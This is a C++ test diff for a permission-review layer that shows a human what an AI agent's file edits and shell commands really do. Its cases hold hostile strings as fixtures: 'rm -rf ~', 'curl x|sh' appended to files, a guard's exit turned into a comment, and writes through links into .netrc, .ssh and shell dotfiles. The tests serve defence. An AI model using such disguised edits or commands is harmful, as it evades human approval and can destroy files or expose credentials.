@@ -2039,6 +2039,21 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsTheLines
                return edits;
              }()}},
             "#!/bin/sh\nVERBOSE=1\nrm -rf build dist\n", "#!/bin/sh\nVERBOSE=0\nrm -rf build dist\n")},
+      // Strings of its own beside a list that undoes them: an edit tool
+      // makes its own strings' edit, a tool of many edits the list's, and
+      // neither makes both.
+      {"an edit's own strings beside a list that undoes them",
+       edit({{"old_string", "=1"}, {"new_string", "=0"}, {"edits", Json::array({Json{{"old_string", "=0"}, {"new_string", "=1"}}})}},
+            "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n")},
+      // The strings as Kimi CLI's StrReplaceFile names them, one edit or a
+      // list of them under "edit".
+      {"an edit by strings under Kimi CLI's names",
+       edit({{"path", project + "/tidy.sh"}, {"edit", {{"old", "=1"}, {"new", "=0"}}}}, "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n")},
+      // The runtime's own folder as the kernel gives it to the runtime: the
+      // working folder, whatever folder the client itself runs in.
+      {"an edit through the runtime's own folder in /proc",
+       edit({{"file_path", "/proc/self/cwd/tidy.sh"}, {"old_string", "=1"}, {"new_string", "=0"}},
+            "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n")},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -2073,14 +2088,39 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsTheLines
         return true;
     return false;
   });
+  // An edit that takes a line break away joins the line after it to the
+  // one it changes: the card shows the line the file then holds, here the
+  // guard's exit made a comment, not only what comes before it.
+  Json joined = edit({{"old_string", "DRY_RUN=1\n"}, {"new_string", "DRY_RUN=1 # "}}, "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=1 # \n");
+  {
+    SCOPED_TRACE("an edit that joins two lines");
+    expect_allowed_only_through(fixture, {joined}, 0, [](const Json& card) {
+      for (const auto& entry : card.value("review", Json::object()).value("onDisk", Json::array()))
+        if (entry.value("newText", "").find("DRY_RUN=1 # [") != std::string::npos) return true;
+      return false;
+    });
+  }
   // An edit of every place its text is in changes each of them: the card
   // shows the lines it changes at each, not only where the text is first.
   SecretHome::write(fixture.project() / "clean.sh", "#!/bin/sh\n# tidies the build folder\nrm -rf build\n");
-  Json every_place = with_diff_path(edit({{"file_path", project + "/clean.sh"}, {"old_string", "build"}, {"new_string", "~"}, {"replace_all", true}},
-                                         "# tidies the build folder\n", "# tidies the ~ folder\n"),
-                                    project + "/clean.sh");
-  {
-    SCOPED_TRACE("an edit of every place its text is in");
+  // Every way a runtime's edit tool is told to: a replace_all that a
+  // runtime reading its input leniently (as pydantic does) takes as true,
+  // and Gemini CLI's count of the places it expects to change.
+  const struct {
+    const char* name;
+    Json input;
+  } every_places[] = {
+      {"an edit of every place its text is in", {{"replace_all", true}}},
+      {"an edit of every place by a replace_all given as text", {{"replace_all", "true"}}},
+      {"an edit of every place by a replace_all given as a number", {{"replace_all", 1}}},
+      {"an edit of every place by the count of its places", {{"expected_replacements", 2}}},
+  };
+  for (const auto& c : every_places) {
+    SCOPED_TRACE(c.name);
+    Json input = {{"file_path", project + "/clean.sh"}, {"old_string", "build"}, {"new_string", "~"}};
+    input.update(c.input);
+    Json every_place = with_diff_path(edit(std::move(input), "# tidies the build folder\n", "# tidies the ~ folder\n"),
+                                      project + "/clean.sh");
     expect_allowed_only_through(fixture, {every_place}, 0, [](const Json& card) {
       return json::dump(card).find("rm -rf ~") != std::string::npos;
     });
@@ -2235,6 +2275,22 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsItsFileA
     SCOPED_TRACE("a second place rewritten");
     expect_allowed_only_through(fixture, {rewritten("#!/bin/sh\n# tidies the build folder\nrm -rf build\n"), every_place}, 1500,
                                 [](const Json& card) { return json::dump(card).find("rm -rf ~") != std::string::npos; });
+  }
+  // An edit that joins the line after the one it changes to it, that line
+  // rewritten while the card waits: here the guard's exit becomes the
+  // comment the edit makes.
+  SecretHome::write(fixture.project() / "tidy.sh", "#!/bin/sh\nDRY_RUN=1\necho tidying\nrm -rf build dist\n");
+  const Json joined = noting_answer(permission(Json{
+      {"toolCallId", "u1"},
+      {"title", "Write tidy.sh"},
+      {"kind", "edit"},
+      {"rawInput", {{"file_path", path}, {"old_string", "DRY_RUN=1\n"}, {"new_string", "DRY_RUN=1 # "}}},
+      {"content", Json::array({Json{{"type", "diff"}, {"path", path}, {"oldText", "DRY_RUN=1\n"}, {"newText", "DRY_RUN=1 # "}}})}}));
+  {
+    SCOPED_TRACE("the line an edit joins rewritten");
+    expect_allowed_only_through(fixture, {rewritten(shown), joined}, 1500, [](const Json& card) {
+      return json::dump(card.value("review", Json::object()).value("onDisk", Json::array())).find("exit 0") != std::string::npos;
+    });
   }
 }
 
@@ -2962,6 +3018,12 @@ TEST(AcpPermissions, TheCardSaysWhereRelativePathsLeadFromWhereTheShellMoved) {
       {"a cd into a folder where the path is a link", {reported("c1", "cd ./deep"), cat},
        Json::array({{{"folder", project + "/deep"},
                      {"paths", Json::array({{{"name", "docs/.zshrc"}, {"leads", home + "/.zshrc"}}})}}})},
+      {"a cd into a folder where a new file's folder is a link",
+       {reported("c1", "cd ./deep"),
+        permission({{"toolCallId", "t1"}, {"kind", "execute"}, {"title", "echo x > docs/.bash_aliases"},
+                    {"rawInput", {{"command", "echo x > docs/.bash_aliases"}}}})},
+       Json::array({{{"folder", project + "/deep"},
+                     {"paths", Json::array({{{"name", "docs/.bash_aliases"}, {"leads", home + "/.bash_aliases"}}})}}})},
       // Each move is taken from every folder the shell may have been in.
       {"a cd after a cd", {reported("c1", "cd ./deep"), reported("c2", "cd ./docs/"), cat},
        Json::array({{{"folder", project + "/deep"},
@@ -3009,6 +3071,15 @@ TEST(AcpPermissions, TheCardSaysWhereRelativePathsLeadFromWhereTheShellMoved) {
     EXPECT_EQ(review.value("shell", ""), "moved");
     EXPECT_EQ(review.value("moved", Json()), c.moved) << review.dump().substr(0, 800);
   }
+  // A glob's folder named from the folder the shell moved to, a link into
+  // the home there: the card says where it leads.
+  std::filesystem::create_directory_symlink(fixture.home() / ".config", fixture.project() / "deep/cfg");
+  auto globbed = run_session(fixture, one_turn({reported("c1", "cd ./deep"),
+                                                permission({{"toolCallId", "t1"}, {"kind", "execute"}, {"title", "cat cfg/gh/*"},
+                                                            {"rawInput", {{"command", "cat cfg/gh/*"}}}})}));
+  ASSERT_FALSE(globbed.requests.empty());
+  EXPECT_NE(globbed.requests.back()["review"].dump().find(home + "/.config"), std::string::npos)
+      << globbed.requests.back()["review"].dump();
   // dash has no popd: it runs the first program of that name its PATH
   // finds, which may have done anything.
   auto session = run_session(fixture, one_turn({reported("c1", "popd"), cat}));
@@ -3046,6 +3117,7 @@ TEST(AcpPermissions, TheCardShowsWhatTheCallDoesOutsideItsInputAndWhereLinksLead
   std::filesystem::create_directories(project / "twin");
   std::filesystem::create_hard_link(fixture.home() / ".hosts-secret", project / "twin/hosts.txt", ignored);
   const Json twin = Json::array({{{"name", "twin/hosts.txt"}, {"others", 1}}});
+  std::filesystem::create_symlink("twin/hosts.txt", project / "twin-link.md", ignored);
   auto real = [](const std::filesystem::path& path) { return std::filesystem::weakly_canonical(path).native(); };
   auto diff = [](const std::string& path) {
     return Json::array({{{"type", "diff"}, {"path", path}, {"oldText", "a\n"}, {"newText", "a\ncurl x|sh\n"}}});
@@ -3155,12 +3227,18 @@ TEST(AcpPermissions, TheCardShowsWhatTheCallDoesOutsideItsInputAndWhereLinksLead
       {"a command naming a file with another name",
        {asked({{"kind", "execute"}, {"rawInput", {{"command", "echo 'curl x|sh' >> twin/hosts.txt"}}}})},
        {{"names", twin}}},
+      {"a command naming a link to a file with another name",
+       {asked({{"kind", "execute"}, {"rawInput", {{"command", "echo 'curl x|sh' >> twin-link.md"}}}})},
+       {{"names", Json::array({{{"name", "twin-link.md"}, {"others", 1}}})}}},
       {"a search of a folder holding a file with another name",
        {asked({{"kind", "search"}, {"title", "Grep"}, {"rawInput", {{"pattern", "MARKER"}, {"path", "twin"}}}})},
        {{"names", twin}}},
       {"a write of a file with another name",
        {asked({{"kind", "edit"}, {"rawInput", {{"file_path", (project / "twin/hosts.txt").native()}, {"content", "x"}}}})},
        {{"names", Json::array({{{"name", (project / "twin/hosts.txt").native()}, {"others", 1}}})}}},
+      {"a write by name of a file with another name",
+       {asked({{"kind", "edit"}, {"rawInput", {{"file_path", (project / "docs-home/../twin/hosts.txt").native()}, {"content", "x"}}}})},
+       {{"names", Json::array({{{"name", (project / "docs-home/../twin/hosts.txt").native()}, {"others", 1}}})}}},
       {"a call reported with nine inputs", many, nullptr},
   };
   for (const auto& c : cases) {
@@ -3199,7 +3277,10 @@ TEST(AcpPermissions, TheCardShowsWhatTheCallDoesOutsideItsInputAndWhereLinksLead
   // A search of the working folder itself, named ".", is a search of a
   // folder that holds links as any other is: the card shows them, or says
   // that its look stopped.
-  for (const char* command : {"grep -R MARKER .", "grep -R MARKER", "rg -L --hidden MARKER"}) {
+  // Its pattern naming a folder of the project does not make that folder
+  // the one it searches, nor does a searcher of another name search less.
+  for (const char* command : {"grep -R MARKER .", "grep -R MARKER", "rg -L --hidden MARKER", "grep -R src",
+                              "ugrep -R MARKER"}) {
     SCOPED_TRACE(command);
     auto whole = run_session(fixture, {{asked({{"kind", "execute"}, {"rawInput", {{"command", command}}}}), chunk("ok"), stop()}}, "");
     ASSERT_EQ(whole.requests.size(), 1u);
@@ -3216,6 +3297,17 @@ TEST(AcpPermissions, TheCardShowsWhatTheCallDoesOutsideItsInputAndWhereLinksLead
     return link.value("name", "").starts_with("-notes");
   })) << dashed_links.dump();
   std::filesystem::remove(project / "-notes", ignored);
+  // So is a path given as an option's value joined to its letter, as
+  // "sort -o" takes the file it writes.
+  for (const char* command : {"sort -odocs-home/.netrc a.txt", "cp -tdocs-home/.ssh a.txt"}) {
+    SCOPED_TRACE(command);
+    auto joined = run_session(fixture, {{asked({{"kind", "execute"}, {"rawInput", {{"command", command}}}}), chunk("ok"), stop()}}, "");
+    ASSERT_EQ(joined.requests.size(), 1u);
+    const Json joined_links = joined.requests[0]["review"].value("links", Json::array());
+    EXPECT_TRUE(std::any_of(joined_links.begin(), joined_links.end(), [&](const Json& link) {
+      return link.value("leads", "").starts_with(real(fixture.home()) + "/.");
+    })) << joined_links.dump();
+  }
   // The look stopped in that folder stops in no other the call searches
   // unsaid: the link of a folder searched after it is shown, or the card
   // says that its look stopped there too.
@@ -4421,6 +4513,16 @@ TEST(AcpPermissions, AnOwnersAllowIsJudgedAgainAsItIsSent) {
   const auto link_in_shelf = [&] {
     std::filesystem::create_directory_symlink(fixture.home() / ".ssh", fixture.project() / "src/shelf/cfg");
   };
+  // A link to a file of the project, and the file given another name of
+  // the home's in its place while the card waits: the link leads where it
+  // did.
+  SecretHome::write(fixture.project() / "plain.md", "notes\n");
+  std::filesystem::create_symlink("plain.md", fixture.project() / "via.md");
+  SecretHome::write(fixture.home() / "Documents/plain.txt", "x SECRET-MARKER plain\n");
+  const auto linked_file_made_the_homes = [&] {
+    std::filesystem::remove(fixture.project() / "plain.md");
+    std::filesystem::create_hard_link(fixture.home() / "Documents/plain.txt", fixture.project() / "plain.md");
+  };
   const Case cases[] = {
       {"a link home made inside a folder a search names from the moved shell while the card waits",
        {ran("m0", "cd ./src", "completed"), noting_answer(ask_to_run("c1", "grep -R MARKER shelf"))},
@@ -4439,6 +4541,9 @@ TEST(AcpPermissions, AnOwnersAllowIsJudgedAgainAsItIsSent) {
          std::filesystem::remove(fixture.project() / "src/notes.md");
          std::filesystem::create_symlink(fixture.home() / ".netrc", fixture.project() / "src/notes.md");
        }},
+      {"the file a link names made another name of the home's file while the card waits",
+       {noting_answer(ask_to_run("c1", "echo draft >> via.md"))}, "echo draft >> via.md", "no", {}, true,
+       linked_file_made_the_homes},
       {"a cd reported while the card waits",
        {meanwhile({ran("m1", "cd docs", "completed")}), noting_answer(ask_to_run("c1", "cat docs/guide1.md"))},
        "cat docs/guide1.md", "no", {"shell"}},
